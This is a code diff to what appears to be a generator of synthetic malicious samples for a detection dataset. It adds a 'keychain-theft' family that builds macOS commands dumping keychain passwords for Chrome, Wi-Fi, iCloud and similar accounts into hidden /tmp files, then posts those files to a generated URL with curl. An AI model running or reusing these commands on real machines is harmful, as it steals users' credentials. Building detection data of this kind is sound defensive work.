@@ -135,6 +135,23 @@ def fam_macos_persistence(r, lang):
             BLOCKS[lang]["send"](_url(r), BLOCKS[lang]["str"]("/tmp/.k") if BLOCKS[lang]["str"] else "k.txt")]
 
 
+def fam_keychain_theft(r, lang):
+    """Reads keychain secrets to a file and sends the file off, as macOS persistence and password stealers do;
+    batch files and HTA met this in only a few samples of those families."""
+    stash = "/tmp/.%s" % _ident(r, r.randint(1, 5))
+    read = r.choice(["security find-internet-password -gs %s" % r.choice(["accounts.google.com", "login.live.com", "github.com", "appleid.apple.com"]),
+                     "security find-generic-password -wa '%s'" % r.choice(["Chrome", "Slack", "Zoom", "Microsoft Edge Safe Storage", "Brave Safe Storage"]),
+                     "security find-generic-password -ga %s" % r.choice(["iCloud", "WiFi", "Exchange"]),
+                     "security dump-keychain -d ~/Library/Keychains/login.keychain-db"])
+    read += r.choice([" > %s" % stash, " 2> %s" % stash, " > %s 2>&1" % stash])
+    b = BLOCKS[lang]
+    if r.random() < 0.5:
+        send = b["send"](_url(r), b["str"](stash) if b["str"] else stash)
+    else:
+        send = run_hidden(r, lang, "curl -s -X POST -F f=@%s %s" % (stash, _url(r)))
+    return [run_hidden(r, lang, read), send]
+
+
 def fam_install_hook(r, lang):
     """Supply-chain: a package's install step that sends the environment and runs a second stage."""
     u = _url(r, "c")
@@ -341,4 +358,6 @@ NEGATIVES = {
 # Drawn from a source of their own, so that the samples above stay as they were; twice
 # the usual count, as reading a secret and sending it to a server is also what the
 # stealers do.
+# Drawn from a source of their own, so that the families above stay as they were.
+KEYCHAIN_ATTACKS = {"keychain-theft": (fam_keychain_theft, ["batch", "hta"])}
 KEYCHAIN_NEGATIVES = {"keychain-admin": (neg_keychain_admin, sorted(LANGUAGES))}
